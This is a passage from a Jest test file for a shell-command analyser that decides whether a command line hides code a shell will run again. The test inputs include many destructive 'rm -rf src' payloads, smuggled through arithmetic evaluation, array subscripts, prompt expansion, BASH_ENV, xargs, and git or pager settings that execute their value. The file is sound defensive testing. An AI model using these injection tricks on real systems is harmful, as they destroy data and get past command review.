    // the grammar does not know these keywords: what follows them cannot be read
    'coproc { rm -rf src; }',
    'coproc X { rm -rf src; }',
    'coproc (rm -rf src)',
    'coproc while true; do rm x; done',
    'time while true; do rm x; done',
  ])('%j cannot be read', (command) => {
    expect(readCommand(command, 'linux').readable).toBe(false);
  });

  it.each([
    // text a shell evaluates again: arithmetic on a variable, prompt expansion, indirection
    ["x='a[$(rm -rf src)]'; echo $((x))", true],
    ["x='a[$(rm -rf src)]'; ((x))", true],
    ["x='a[$(rm -rf src)]'; [[ x -eq 1 ]]", true],
    ["x='a[$(rm -rf src)]'; echo ${!x}", true],
    ["x='a[$(rm -rf src)]'; echo ${a[x]}", true],
    ["x='a[$(rm -rf src)]'; echo ${y:x}", true],
    ["x='$(rm -rf src)'; echo ${x@P}", true],
    ["let 'a[$(rm -rf src)]=1'", true],
    // a value the line gives a variable that is evaluated: read, substituted, a file name, a name
    ['n=$(cat f); for ((i = 0; i < n; i++)); do echo; done', true],
    ['read n < f; echo $((n + 1))', true],
    ['mapfile a < f; echo $((a[0]))', true],
    ['for f in *; do echo $((f)); done', true],
    ["x=y; y='a[$(rm -rf src)]'; echo $((x))", true],
    ['echo $(( $(cat f) ))', true],
    ["echo $(( ${x:-'a[$(rm -rf src)]'} ))", true],
    ["env x='a[$(rm -rf src)]' bash -c 'echo $((x))'", true],
    ['let i=$(cat f)', true],
    ["set -- 'a[$(rm -rf src)]'; echo $(($1))", true],
    ["f() { echo $(($1)); }; f 'a[$(rm -rf src)]'", true],
    ["declare -i n; n='a[$(rm -rf src)]'", true],
    // values bash gives from the line's own words: the last word, the text a pattern matched
    [": 'a[$(rm -rf src)]'; echo $((_))", true],
    ["[[ 'a[$(rm -rf src)]' =~ .* ]]; echo $((BASH_REMATCH))", true],
    ["[[ 'a[$(rm -rf src)]' =~ (.*) ]]; echo $((BASH_REMATCH[1]))", true],
    ["hash -p 'a[$(rm -rf src)]' x; echo $((BASH_CMDS[x]))", true],
    // a value given through a name reference is the value of the name it refers to
    ["declare -n r=y; r='a[$(rm -rf src)]'; echo $((y))", true],
    // a value given by an expansion's default, a loop over the arguments, a case pattern
    [": ${x:='a[$(rm -rf src)]'}; echo $((x))", true],
    [": ${x='a[$(rm -rf src)]'}; echo $((x))", true],
    ["set -- 'a[$(rm -rf src)]'; for x; do echo $((x)); done", true],
    ["f() { for x; do echo $((x)); done; }; f 'a[$(rm -rf src)]'", true],
    ["x='a[$(rm -rf src)]'; case 1 in $((x))) ;; esac", true],
    // the keys of an array's elements given in a list are arithmetic
    ["x='a[$(rm -rf src)]'; b=([x]=1)", true],
    ["x='a[$(rm -rf src)]'; b+=([2]=1 [x]=3)", true],
    ['b=([$(cat f)]=1)', true],
    // variable names with a subscript that holds a substitution
    ["test -v 'a[$(rm -rf src)]'", true],
    ["[ -v 'a[$(rm -rf src)]' ]", true],
    ["read 'a[$(rm -rf src)]' <<< 1", true],
    ["printf -v 'a[$(rm -rf src)]' x", true],
    ["unset 'a[$(rm -rf src)]'", true],
    // prompts run their substitutions
    ["PS4='$(rm -rf src)'; set -x; ls", true],
    ['BASH_ENV=<(echo rm -rf src) bash -c ls', true],
    // a shell's script taken from what xargs reads
    ['ls | xargs sh -c', true],
    ["ls | xargs -I{} sh -c '{}'", true],
    // a setting that runs its value, given a value that is not read as commands
    ["read GIT_EXTERNAL_DIFF <<< 'rm -rf src'; export GIT_EXTERNAL_DIFF; git diff", true],
    ["for GIT_EDITOR in 'rm -rf src'; do export GIT_EDITOR; git commit; done", true],
    ["declare -n r=PAGER; r='rm -rf src'", true],
    [
      "GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=diff.external GIT_CONFIG_VALUE_0='rm -rf src' git diff",
      true,
    ],
    ['GIT_CONFIG_PARAMETERS="\'core.pager=rm -rf src\'" git log', true],
    // what the shell reads comes from a descriptor opened elsewhere in the line
    ['exec <<<"rm -rf src"; source /dev/stdin', true],
    ['exec 0<<<"rm -rf src"; bash', true],
    ['bash /dev/fd/3', true],
    ['cat <<EOF | sh\nrm -rf src\nEOF', true],
    // the program itself is a name some file of the disk gives
    ['r? -rf src', true],
    ["tcsh -c 'rm -rf src'", true],
    ["fish -c 'rm -rf src'", true],
    // none of these evaluates a text again, or a value the line gave that could hide one
    ['echo $((1 + 2)) $((0x1f % 3))', false],
    ['for ((i = 0; i < n; i++)); do echo $i; done', false],
    ['for i in 1 2 3; do echo $((i * 2)); done', false],
    ['for i in {1..10}; do echo $((i % 3)); done', false],
    ['count=0; for f in src/*.ts; do count=$((count + 1)); done; echo $count', false],
    ['x=5; (( x > 3 )) && echo big', false],
    ['[[ $n -gt 3 ]] && echo big', false],
    ['i=0; let i++; let "j = i * 2"', false],
    ['while read -r line; do echo "$line"; done < f', false],
    ['[[ $? -eq 0 && $# -gt 1 ]]', false],
    ['echo ${x@Q} ${x:1:2} ${#x}', false],
    ['read -r line < f', false],
    ['test -v HOME', false],
    ['unset PAGER; test -v EDITOR; export VISUAL', false],
    ["xargs -I{} sh -c 'echo x' < list", false],
    ["PS4='+ '; set -x; ls", false],
    [': ${n:=3}; echo $((n + 1)) ${x:-y}', false],
    ['case $1 in 1) echo $((2 + 2)) ;; esac', false],
    ['b=([0]=x [1]=y); c=(1 2 3)', false],
  ])('%j: a script not known here %s', (command, unknown) => {
    const reading = readCommand(command, 'linux');
    expect(reading.unknownScript).toBe(unknown);
    if (unknown) expect(reading.certain).toBe(false);
  });
});
